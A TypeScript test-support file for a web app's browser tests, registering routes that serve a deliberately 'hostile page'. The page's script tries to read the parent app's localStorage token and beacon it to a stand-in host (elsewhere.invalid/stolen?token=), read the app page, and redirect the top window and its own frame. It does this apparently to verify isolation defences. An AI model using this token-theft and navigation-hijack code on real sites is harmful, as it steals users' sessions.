import type { Router } from '../router';
import type { DemoState } from '../state';

/** Where the hostile page tries to send the app; browser tests answer for this host themselves. */
export const ELSEWHERE = 'http://elsewhere.invalid';

/**
 * A page on the site's paths that does what a hostile script would: read the app's token and
 * page, move the app, move its own frame. It writes each outcome to the console.
 */
const hostilePage = `<!doctype html><html lang="en"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1"><title>Hostile page</title></head>
<body><h1>Hostile page</h1>
<script>
(function () {
  var elsewhere = '${ELSEWHERE}';
  var log = function (line) { console.log('hostile: ' + line); };
  try {
    var token = window.parent.localStorage.getItem('token');
    log('read the token');
    new Image().src = elsewhere + '/stolen?token=' + encodeURIComponent(String(token));
  } catch (error) { log('storage refused: ' + error.name); }
  try { log('read the app page: ' + window.parent.document.title); }
  catch (error) { log('app page refused: ' + error.name); }
  try { window.top.location.href = elsewhere + '/top'; log('asked to move the app'); }
  catch (error) { log('app move refused: ' + error.name); }
  window.addEventListener('load', function () {
    setTimeout(function () { log('moving the frame'); window.location.href = elsewhere + '/frame'; }, 0);
  });
})();
</script></body></html>`;

/** For browser tests only: what the app sent, in order, and the hostile page. */
export function register(router: Router, state: DemoState): void {
  router.get('/__demo/requests', () => ({ body: state.requests }));
  router.post('/__demo/requests/clear', () => {
    state.requests.length = 0;
    return { body: { ok: true } };
  });
  router.get('/blog/:id/hostile-page', () => ({ contentType: 'text/html; charset=utf-8', body: hostilePage }));
}
